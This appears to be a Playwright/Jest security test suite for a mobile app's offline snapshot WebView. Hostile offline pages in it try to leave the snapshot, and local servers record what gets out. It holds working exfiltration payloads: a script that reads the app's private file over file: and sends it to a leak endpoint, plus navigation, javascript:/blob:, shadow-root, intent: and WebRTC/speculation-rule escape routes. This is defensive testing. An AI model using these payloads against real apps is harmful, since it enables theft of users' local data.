/**
 * The offline view in real Chromium, wired as the app wires it: the home
 * screen builds the snapshot with the real pipeline (real HTTP, files and
 * SQLite), shows it when connectivity is lost, and the view asks the
 * screen's own URL-loading decision about every navigation. A hostile
 * offline page tries every way out it has; a site on 127.0.0.1 records
 * every request that reaches it, and the app keeps a private file the page
 * must not read.
 */
import { createSocket, type Socket } from 'node:dgram';
import { mkdir, mkdtemp, readFile, rm, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';

import type { Browser, BrowserContext } from 'playwright-core';

import { fileUri } from '../../src/Utils/file_uri';
import { PAGE_GUARD_SCRIPT } from '../../src/snapshot/page_guard';
import { _HomeState, type HomePlatform } from '../../src/View/home/home_state';
import { launchChromium, newPhoneContext } from '../chromium/browser';
import { ChromiumWebViewController } from '../chromium/web_view';
import { makePng } from '../demo_service/png';
import { createNodeSnapshotServices, nodeHomePlatform, type NodeSnapshotServices } from '../node';
import { FONT } from './fidelity_site';
import { FakeWebViewController, RecordingDialer, RecordingLauncher, RecordingToast, TestSite, waitUntil } from '../testing';

const NEEDS_CONNECTION = 'این صفحه به اتصال اینترنت نیاز دارد.';

let browser: Browser;
let service: TestSite;
let outside: TestSite;

beforeAll(async () => {
  [service, outside] = await Promise.all([TestSite.start(), TestSite.start()]);
  browser = await launchChromium();
});

afterAll(async () => {
  await browser?.close();
  await Promise.all([service?.close(), outside?.close()]);
});

/** What reads the app's private file and sends it out, from wherever it gets to run. */
const stealScript = (privateFile: string, name: string) => `
  var text = 'nothing read';
  try {
    var request = new XMLHttpRequest();
    request.open('GET', ${JSON.stringify(fileUri(privateFile))}, false);
    request.send();
    text = request.responseText;
  } catch (e) {}
  fetch(${JSON.stringify(outside.url(`/leak/${name}?d=`))} + encodeURIComponent(text), { mode: 'no-cors' });`;

/** The service's offline page: its own resources, two hostile "images", a tel: link, and `attack` run at the end. */
function offlinePage(attack: string, head = ''): string {
  const url = (path: string) => service.url(path);
  return `<!doctype html><html><head><meta charset="utf-8">${head}
<link rel="stylesheet" href="${url('/res/site.css')}">
<script src="${url('/res/app.js')}"></script>
</head><body><h1 id="title">آفلاین</h1>
<img id="logo" src="${url('/res/logo.png')}">
<img id="badge" src="${url('/res/badge.svg')}">
<img id="pixel" src="${url('/res/pixel.html')}">
<a id="call" href="tel:+98%20912">call us</a>
<button id="handler" onclick="document.body.setAttribute('data-clicked', 'yes')">handler</button>
<button id="old-handler" onclick="javascript:document.body.setAttribute('data-old', 'yes')">old handler</button>
<script>{ document.documentElement.setAttribute('data-block', 'ran'); }</script>
<script>${attack}</script>
</body></html>`;
}

interface Screen {
  state: _HomeState;
  view: ChromiumWebViewController;
  toast: RecordingToast;
  dialer: RecordingDialer;
  launcher: RecordingLauncher;
  snapshotUri: string;
}

describe('the offline view shows its snapshot and nothing else', () => {
  let context: BrowserContext;
  let documentsDir: string;
  let privateFile: string;
  let services: NodeSnapshotServices;

  beforeEach(async () => {
    documentsDir = await mkdtemp(join(tmpdir(), 'offline-view-'));
    privateFile = join(documentsDir, 'preferences.db');
    await writeFile(privateFile, 'PRIVATE');
    services = createNodeSnapshotServices({ documentsDir });
    context = await newPhoneContext(browser);
    service
      .set('/res/site.css', {
        headers: { 'content-type': 'text/css' },
        body: `@font-face { font-family: Snap; src: url(font.woff2) format('woff2'); }
h1 { font-family: Snap; color: rgb(1, 2, 3); }`,
      })
      .set('/res/font.woff2', { headers: { 'content-type': 'font/woff2' }, body: FONT })
      .set('/res/logo.png', { headers: { 'content-type': 'image/png' }, body: makePng(64, 48, [255, 0, 0]) })
      .set('/res/app.js', { headers: { 'content-type': 'text/javascript' }, body: "document.documentElement.setAttribute('data-script', 'ran');" })
      // Inert as an image; a document with a script as a page of its own.
      .set('/res/badge.svg', {
        headers: { 'content-type': 'image/svg+xml' },
        body: `<svg xmlns="http://www.w3.org/2000/svg" width="8" height="8"><rect width="8" height="8" fill="blue"/><script>${stealScript(privateFile, 'svg')}</script></svg>`,
      })
      // An "image" that answers with a page.
      .set('/res/pixel.html', {
        headers: { 'content-type': 'text/html' },
        body: `<!doctype html><script>${stealScript(privateFile, 'html')}</script>`,
      });
  });

  afterEach(async () => {
    await context.close();
    await services.close();
    await rm(documentsDir, { recursive: true, force: true });
  });

  /**
   * The home screen with its offline view; `decide` false wires the view
   * without a decision, as it was before it had one, to show what each
   * attack does when nothing stops it.
   */
  async function openScreen(decide = true): Promise<Screen> {
    const toast = new RecordingToast();
    const dialer = new RecordingDialer();
    const launcher = new RecordingLauncher();
    const platform: HomePlatform = {
      ...nodeHomePlatform(services, { serviceOrigin: service.origin }),
      showToast: (text, at) => toast.show(text, at),
      launchDialer: (number) => dialer.launch(number),
      launcher,
    };
    const state = new _HomeState(platform, () => undefined);
    await state._initOfflinePath();
    const view = await ChromiumWebViewController.open(context, {
      trustedOrigin: service.origin,
      log: { print: () => undefined },
      onConsoleMessage: () => undefined,
      ...(decide ? { shouldOverrideUrlLoading: (url: string) => state.shouldOverrideOfflineUrlLoading(url) } : {}),
    });
    state.onLiveViewCreated(new FakeWebViewController([service.url('/u/home')]));
    state.offlineWebViewController = view;
    return { state, view, toast, dialer, launcher, snapshotUri: fileUri(state.offlineFilePath!) };
  }

  /**
   * Stores the snapshot of `page` with the screen's own download, then loses
   * connectivity: the snapshot shows. Unless the page is not to `stay`, waits
   * for it to have loaded. Returns the count of the service's requests then.
   */
  async function showOffline(screen: Screen, page: string, stays = true): Promise<number> {
    service.set('/u/offline', { headers: { 'content-type': 'text/html; charset=utf-8' }, body: page });
    const outcome = await screen.state.downloadPage();
    expect(outcome).toMatchObject({ kind: 'stored' });
    const requestsBefore = service.requests.length;
    screen.state.onConnectivityChanged(['none']);
    await waitUntil(() => !screen.state.isOnline, 'the screen to show the offline view');
    if (!stays) return requestsBefore;
    await waitUntil(
      async () => screen.view.page.url() === screen.snapshotUri && (await screen.view.page.evaluate('document.readyState').catch(() => '')) === 'complete',
      'the snapshot to load',
    );
    return requestsBefore;
  }

  const leaks = () => outside.requests.filter((request) => request.path.startsWith('/leak/'));

  test("its own images, styles, fonts, scripts and inline handlers work; a tel: link goes to the dialer; a web link stays, with a notice", async () => {
    const screen = await openScreen();
    await showOffline(screen, offlinePage(`document.body.insertAdjacentHTML('beforeend', '<a id="web" href="${outside.url('/leak/web')}">web</a>');`));
    const { view } = screen;
    expect(await view.getUrl()).toBe(screen.snapshotUri);
    expect(
      await view.page.evaluate(`document.fonts.ready.then(() => {
        const logo = document.getElementById('logo');
        const badge = document.getElementById('badge');
        return {
          script: document.documentElement.getAttribute('data-script'),
          block: document.documentElement.getAttribute('data-block'),
          logo: [logo.complete, logo.naturalWidth, logo.src.startsWith('file:')],
          badge: [badge.complete, badge.naturalWidth, badge.src.startsWith('file:')],
          style: getComputedStyle(document.getElementById('title')).color,
          font: document.fonts.check('16px Snap'),
        };
      })`),
    ).toEqual({ script: 'ran', block: 'ran', logo: [true, 64, true], badge: [true, 8, true], style: 'rgb(1, 2, 3)', font: true });
    await view.page.click('#handler');
    await view.page.click('#old-handler');
    expect(await view.page.evaluate("[document.body.getAttribute('data-clicked'), document.body.getAttribute('data-old')]")).toEqual(['yes', 'yes']);

    await view.page.click('#call');
    await waitUntil(() => screen.dialer.numbers.length > 0, 'the dialer');
    expect(screen.dialer.numbers).toEqual(['+98%20912']);

    await view.page.click('#web');
    await waitUntil(() => screen.toast.shown.length > 0, 'the notice');
    expect(screen.toast.shown.map((shown) => shown.text)).toEqual([NEEDS_CONNECTION]);
    expect(await view.getUrl()).toBe(screen.snapshotUri);
    expect(leaks()).toEqual([]);
  });

  // The table is made before the sites start: OUT stands for the outside site's origin, OLD_COPY for a planted copy's URL.
  const OUT = '@outside@';
  const OLD_COPY = '@old-copy@';
  const leak = (name: string) => `${OUT}/leak/${name}?d=' + encodeURIComponent(document.title)`;
  const click = (attributes: string) =>
    `var a = document.createElement('a'); ${attributes} document.body.appendChild(a); a.click();`;

  // Each way a page's script (or its markup) can start a main-frame navigation.
  // The copies read the app's file when nothing stops them; the rest send what the page chose.
  test.each<[string, string, string?]>([
    ['the cached SVG copy, as a page of its own', "location.href = document.getElementById('badge').src;"],
    ['the HTML answer to an image, as a page of its own', "location.href = document.getElementById('pixel').src;"],
    ['an HTML file among the app\'s files (as older versions named copies)', `location.href = '${OLD_COPY}';`],
    ['location.href', `location.href = '${leak('href')};`],
    ['location.replace', `location.replace('${leak('replace')});`],
    ["a script's a.click()", click(`a.href = '${leak('click')};`)],
    ['a static meta refresh', '', `<meta http-equiv="refresh" content="0; url=${OUT}/leak/meta">`],
    [
      'a meta refresh added by script',
      `var m = document.createElement('meta'); m.httpEquiv = 'refresh'; m.content = '0; url=${OUT}/leak/script-meta'; document.head.appendChild(m);`,
    ],
    [
      'an injected <base href> and a relative link',
      `var b = document.createElement('base'); b.href = '${OUT}/leak/'; document.head.appendChild(b); ${click("a.href = 'base?d=1';")}`,
    ],
    ['window.open', `window.open('${leak('open')});`],
    ['a target=_blank link', click(`a.target = '_blank'; a.href = '${leak('blank')};`)],
  ])('%s: cancelled by the decision, reaches no server and reads no app file', async (_, attack, head = '') => {
    // Kept out of the cache's folder, whose sweeps would take a file its index does not know.
    const oldCopy = join(documentsDir, 'old', '999.html');
    await mkdir(join(documentsDir, 'old'), { recursive: true });
    await writeFile(oldCopy, `<!doctype html><script>${stealScript(privateFile, 'old-copy')}</script>`);
    const page = offlinePage(attack, head).replaceAll(OUT, outside.origin).replaceAll(OLD_COPY, fileUri(oldCopy));

    // Without a decision, the attack is a real one: something reaches the outside. The
    // SVG copy is the exception: stored without its script, it runs nothing as a page.
    const inertCopy = attack.includes("'badge'");
    const open = await openScreen(false);
    await showOffline(open, page, false);
    if (inertCopy) {
      await waitUntil(async () => open.view.page.url().endsWith('.svg') && (await open.view.page.evaluate('document.readyState').catch(() => '')) === 'complete', 'the copy to show');
      expect(await open.view.page.evaluate("[document.documentElement.localName, document.querySelectorAll('script').length]")).toEqual(['svg', 0]);
      await new Promise((resolve) => setTimeout(resolve, 300));
      expect(leaks()).toEqual([]);
    } else {
      await waitUntil(() => leaks().length > 0, 'the attack to reach the outside site', 15_000);
    }
    await open.view.page.close();
    const without = leaks().map((request) => decodeURIComponent(request.path));
    outside.requests.length = 0;

    const screen = await openScreen();
    const before = await showOffline(screen, page);
    // The navigation was asked about and cancelled: nothing of it can leave after that.
    await waitUntil(
      () => screen.view.navigations.some((navigation) => navigation.url !== screen.snapshotUri && navigation.decision === 'cancel'),
      'the decision to cancel the navigation',
    );
    expect({
      url: await screen.view.getUrl(),
      leaks: leaks(),
      serviceRequests: service.requests.slice(before),
      allowed: screen.view.navigations.filter((navigation) => navigation.decision === 'allow'),
    }).toEqual({ url: screen.snapshotUri, leaks: [], serviceRequests: [], allowed: [] });
    // What the same page did without the decision: the HTML file among the app's files read the app's file.
    const copy = inertCopy || attack.includes(OLD_COPY);
    if (attack.includes(OLD_COPY)) expect(without).toContainEqual(expect.stringContaining('PRIVATE'));
    // The page given for an image was never kept: the reference stays as written, a web address.
    if (attack.includes("'pixel'")) expect(await screen.view.page.evaluate("document.getElementById('pixel').src")).toBe(service.url('/res/pixel.html'));
    // A web address is a link the user may have meant: it says why nothing happens.
    const web = !copy;
    expect(screen.toast.shown.map((shown) => shown.text)).toEqual(web ? [NEEDS_CONNECTION] : []);
  });

  /** `stored` under a policy whose scripts may run inline code of any text, `javascript:` URLs included. */
  const withInlineCodeAllowed = (stored: string) =>
    stored.replace(/script-src file: data: blob: 'unsafe-eval'[^;"]*/, "script-src file: data: blob: 'unsafe-inline' 'unsafe-eval'");

  /** A UDP socket on 127.0.0.1 standing in for a STUN and TURN server: it keeps every packet it gets, and answers none. */
  async function stunServer(): Promise<{ socket: Socket; packets: string[]; port: number }> {
    const socket = createSocket('udp4');
    const packets: string[] = [];
    socket.on('message', (message) => packets.push(message.toString('latin1')));
    await new Promise<void>((resolve) => socket.bind(0, '127.0.0.1', resolve));
    return { socket, packets, port: socket.address().port };
  }

  /**
   * Every way the page has to a peer connection (its window, the prefixed
   * name, empty frames reached as the page would, a frame in a frame, a
   * srcdoc frame's own script) and speculation rules, static and added by
   * script. Each attempt is reported as made or refused.
   */
  const webRtcPage = (tag: string) => {
    const ice = `{ iceServers: [{ urls: 'stun:127.0.0.1:@port@' }, { urls: 'turn:127.0.0.1:@port@?transport=udp', username: 'leak-${tag}', credential: 'x' }] }`;
    const rules = (name: string) =>
      JSON.stringify({ prefetch: [{ source: 'list', urls: [`${OUT}/speculation/${tag}-${name}-prefetch`] }], prerender: [{ source: 'list', urls: [`${OUT}/speculation/${tag}-${name}-prerender`] }] });
    const attack = `
window.results = {};
window.report = function (name, outcome) { window.results[name] = outcome; };
var connect = function (name, Type) {
  try {
    var pc = new Type(${ice});
    pc.createDataChannel('x');
    pc.createOffer().then(function (offer) { return pc.setLocalDescription(offer); });
    report(name, 'made');
  } catch (e) { report(name, 'refused'); }
};
connect('window', window.RTCPeerConnection);
connect('prefixed', window.webkitRTCPeerConnection);
var empty = document.createElement('iframe');
document.body.appendChild(empty);
connect('an empty frame, as window[n]', window[window.length - 1].RTCPeerConnection);
connect('an empty frame, by its element', empty.contentWindow.RTCPeerConnection);
var inner = empty.contentDocument.createElement('iframe');
empty.contentDocument.body.appendChild(inner);
connect('a frame in a frame', inner.contentWindow.RTCPeerConnection);
var written = document.createElement('iframe');
document.body.appendChild(written);
written.contentDocument.write('<script>parent.connect("a written frame", window.RTCPeerConnection)<\\/script>');
written.contentDocument.close();
var srcdoc = document.createElement('iframe');
srcdoc.srcdoc = '<script>parent.connect("a srcdoc frame", window.RTCPeerConnection)<\\/script>';
document.body.appendChild(srcdoc);
var host = document.createElement('div');
document.body.appendChild(host);
host.attachShadow({ mode: 'closed' }).innerHTML = '<iframe srcdoc="<script>parent.connect(&quot;a srcdoc frame in a shadow root&quot;, window.RTCPeerConnection)<\\/script>"></iframe>';
connect('a frame in the markup', window.frames[0].RTCPeerConnection);
var added = document.createElement('script');
added.type = 'speculationrules';
added.textContent = ${JSON.stringify(rules('added'))};
document.head.appendChild(added);`;
    // The frames' own scripts are the page's inline scripts too (harmless at the top, where
    // connect is not yet there), so the policy allows them by hash wherever they run.
    const frameScripts = ['a written frame', 'a srcdoc frame', 'a srcdoc frame in a shadow root']
      .map((name) => `<script>parent.connect("${name}", window.RTCPeerConnection)</script>`)
      .join('');
    return offlinePage(`</script><iframe id="static"></iframe><script>${attack}`, `<script type="speculationrules">${rules('static')}</script>${frameScripts}`);
  };

  test('WebRTC and speculation rules reach no server, from the page or any frame it makes', async () => {
    const guarded = await stunServer();
    const open = await stunServer();
    try {
      const screen = await openScreen();
      await showOffline(screen, webRtcPage('guarded').replaceAll(OUT, outside.origin).replaceAll('@port@', String(guarded.port)));
      const stored = await readFile(screen.state.offlineFilePath!, 'utf8');
      // None of the page's rules were stored; the guard is its first script.
      expect(stored).not.toContain('static-prefetch');
      expect(stored.indexOf(PAGE_GUARD_SCRIPT)).toBeLessThan(stored.indexOf('<script', stored.indexOf(PAGE_GUARD_SCRIPT) + PAGE_GUARD_SCRIPT.length));
      await waitUntil(async () => ((await screen.view.page.evaluate('Object.keys(window.results || {}).length')) as number) >= 7, 'every attempt');
      expect(await screen.view.page.evaluate('window.results')).toEqual({
        window: 'refused',
        prefixed: 'refused',
        'an empty frame, as window[n]': 'refused',
        'an empty frame, by its element': 'refused',
        'a frame in a frame': 'refused',
        'a written frame': 'refused',
        'a frame in the markup': 'refused',
      });

      // The same stored page without its guard, under a policy that lets
      // inline code run as such (as the app stored pages before), in a view
      // beside it: every attempt is a real one, and what it sends arrives.
      const control = await openScreen(false);
      const unguarded = withInlineCodeAllowed(stored.replace(PAGE_GUARD_SCRIPT, ''))
        .replaceAll(`${guarded.port}`, `${open.port}`)
        .replaceAll('guarded-', 'open-');
      control.view.loadData({ data: unguarded, baseUrl: control.snapshotUri, mimeType: 'text/html', encoding: 'utf-8', historyUrl: 'about:blank' });
      await waitUntil(
        () => open.packets.length > 0 && outside.requests.some((request) => request.path.startsWith('/speculation/open-added')),
        'the unguarded page to reach the STUN server and the outside site',
        15_000,
      );
      expect(await control.view.page.evaluate('window.results')).toMatchObject({
        window: 'made',
        'an empty frame, as window[n]': 'made',
        'a frame in the markup': 'made',
        'a srcdoc frame': 'made',
        'a srcdoc frame in a shadow root': 'made',
      });
      expect({
        packets: guarded.packets.length,
        speculation: outside.requests.filter((request) => request.path.startsWith('/speculation/guarded')),
      }).toEqual({ packets: 0, speculation: [] });
    } finally {
      guarded.socket.close();
      open.socket.close();
    }
  });

  /**
   * What a document the page makes gets to run: a peer connection to the
   * STUN server at `port`, speculation rules that prefetch from the outside
   * site, and a read of the app's file sent out. Its script is one of the
   * page's own inline scripts too (harmless there: the guard took WebRTC
   * away, the policy the network), so the policy allows it by hash in any
   * document that inherits it; only the guard stands between it and WebRTC.
   */
  const newDocument = (port: number, name: string, privateFile: string) => {
    const script = `try {
  var pc = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${port}' }] });
  pc.createDataChannel('x');
  pc.createOffer().then(function (offer) { return pc.setLocalDescription(offer); });
} catch (e) {}
${stealScript(privateFile, name)}`;
    const rules = JSON.stringify({ prefetch: [{ source: 'list', urls: [outside.url(`/speculation/${name}`)] }] });
    return { script, markup: `<script>${script}</script><script type="speculationrules">${rules}</script><p id="made">made</p>` };
  };

  /** An attribute value holding `text`. */
  const attributeText = (text: string) => text.replaceAll('&', '&amp;').replaceAll('"', '&quot;');

  // Each way the page has to a document that makes no request of its own. In `attack`,
  // MARKUP is the new document's markup as a script's string, JS_URL a javascript: URL returning it.
  const ROUTES: [string, string, 'policy' | 'guard' | 'decision' | 'stored'][] = [
    ['a javascript: URL at the top', 'location.href = JS_URL;', 'policy'],
    ['a javascript: URL by a click', "var a = document.createElement('a'); a.href = JS_URL; document.body.appendChild(a); a.click();", 'policy'],
    ['a javascript: URL in an empty frame', "var f = document.createElement('iframe'); document.body.appendChild(f); f.contentWindow.location.href = JS_URL;", 'policy'],
    ['a declarative shadow root in the markup, with a srcdoc frame and speculation rules', '</script>SHADOW_MARKUP<script>', 'stored'],
    ['a declarative shadow root written by document.write', "document.write(SHADOW);", 'guard'],
    ['a declarative shadow root written in pieces', "document.write(SHADOW.slice(0, 20)); document.write(SHADOW.slice(20));", 'guard'],
    ['a declarative shadow root by setHTMLUnsafe', "var d = document.createElement('div'); document.body.appendChild(d); d.setHTMLUnsafe(SHADOW);", 'guard'],
    [
      'a srcdoc frame put into an open shadow root of the markup',
      '</script><div id="host"><template shadowrootmode="open"><b>root</b></template></div><script>var f = document.createElement(\'iframe\'); f.srcdoc = MARKUP; document.getElementById(\'host\').shadowRoot.appendChild(f);',
      'guard',
    ],
    ['a top-level blob: document', "location.href = URL.createObjectURL(new Blob([MARKUP], { type: 'text/html' }));", 'decision'],
    [
      'a flood of navigations',
      "for (var i = 0; i < 150; i++) { location.href = URL.createObjectURL(new Blob([MARKUP], { type: 'text/html' })); location.href = JS_URL; location.href = OUT + '/leak/flood-' + i; }",
      'decision',
    ],
  ];

  test.each(ROUTES)('%s: no document runs without the guard; nothing reaches a server or reads a file', async (name, attack, closedBy) => {
    const stun = await stunServer();
    outside.requests.length = 0;
    try {
      const made = newDocument(stun.port, 'made', privateFile);
      const shadow = `<div><template shadowrootmode="closed"><iframe srcdoc="${attributeText(made.markup)}"></iframe>${made.markup.slice(made.markup.indexOf('<script type'))}</template></div>`;
      // As a script's strings: no "</script>" in them.
      const literal = (text: string) => JSON.stringify(text).replaceAll('</', '<\\/');
      const script = `var OUT = ${literal(outside.origin)}; var MARKUP = ${literal(made.markup)}; var SHADOW = ${literal(shadow)};
var JS_URL = 'javascript:' + encodeURIComponent(JSON.stringify(MARKUP));
${attack.replace('SHADOW_MARKUP', shadow)}`;
      const page = offlinePage(script, `<script>${made.script}</script>`);

      const screen = await openScreen();
      await showOffline(screen, page);
      const stored = await readFile(screen.state.offlineFilePath!, 'utf8');
      // Time for whatever the attack made to run and send.
      await new Promise((resolve) => setTimeout(resolve, 1000));
      expect({
        url: await screen.view.getUrl(),
        samePage: await screen.view.page.evaluate("document.getElementById('title') !== null && document.getElementById('made') === null"),
        packets: stun.packets.length,
        outside: outside.requests.map((request) => request.path),
        allowed: screen.view.navigations.filter((navigation) => navigation.decision === 'allow').map((navigation) => navigation.url),
      }).toEqual({ url: screen.snapshotUri, samePage: true, packets: 0, outside: [], allowed: [] });

      if (closedBy === 'stored') {
        // Taken out when the page was stored; the rest of the root stays.
        expect(stored).toContain('<div><template shadowrootmode="closed"><p id="made">made</p></template></div>');
        return;
      }
      if (name === 'a flood of navigations') {
        // Every one the page made was asked about and cancelled, or never started.
        expect(screen.view.navigations.length).toBeGreaterThan(1);
        return;
      }
      // The same page without what closes this route, to show the route is a real one.
      const control = await openScreen(false);
      // Its scripts as they were stored, so their hashes hold.
      const unguarded =
        closedBy === 'policy' ? withInlineCodeAllowed(stored) : closedBy === 'guard' ? stored.replace(PAGE_GUARD_SCRIPT, '') : stored;
      control.view.loadData({ data: unguarded, baseUrl: control.snapshotUri, mimeType: 'text/html', encoding: 'utf-8', historyUrl: 'about:blank' });
      await waitUntil(() => stun.packets.length > 0, `the ${closedBy === 'decision' ? 'undecided' : 'unguarded'} document to reach the STUN server`, 15_000);
    } finally {
      stun.socket.close();
    }
  });

  // Links whose app would load what they carry: a web address written as an intent, a browser's own scheme.
  test.each<[string, string]>([
    ['an intent: for an http address, by script', "location.href = 'intent://HOST/leak/intent-script?d=' + document.title + '#Intent;scheme=http;end';"],
    ['an intent: for an https address, by a click', "var a = document.createElement('a'); a.href = 'intent://HOST/leak/intent-click#Intent;scheme=https;package=com.android.chrome;end'; document.body.appendChild(a); a.click();"],
    ["a browser's own scheme, by a click", "var a = document.createElement('a'); a.href = 'googlechrome://navigate?url=HOST/leak/chrome'; document.body.appendChild(a); a.click();"],
  ])('%s: no app is handed it, the notice says it needs a connection', async (_, attack) => {
    outside.requests.length = 0;
    const screen = await openScreen();
    await showOffline(screen, offlinePage(attack.replaceAll('HOST', new URL(outside.origin).host)));
    await waitUntil(() => screen.toast.shown.length > 0, 'the notice');
    expect({
      url: await screen.view.getUrl(),
      decided: screen.view.navigations.filter((navigation) => navigation.url !== screen.snapshotUri).map((navigation) => navigation.decision),
      opened: screen.launcher.opened,
      notices: screen.toast.shown.map((shown) => shown.text),
      outside: outside.requests,
    }).toEqual({ url: screen.snapshotUri, decided: ['cancel'], opened: [], notices: [NEEDS_CONNECTION], outside: [] });
  });

  // From a file: page Chromium refuses it with only a console line, before anything the stand-in could hold or ask
  // about; Android asks the decision, which gives the notice (the decision's own tests show it).
  test.todo("a browser's own scheme, by script: Chromium refuses it in the page itself, so it cannot be shown here");
});
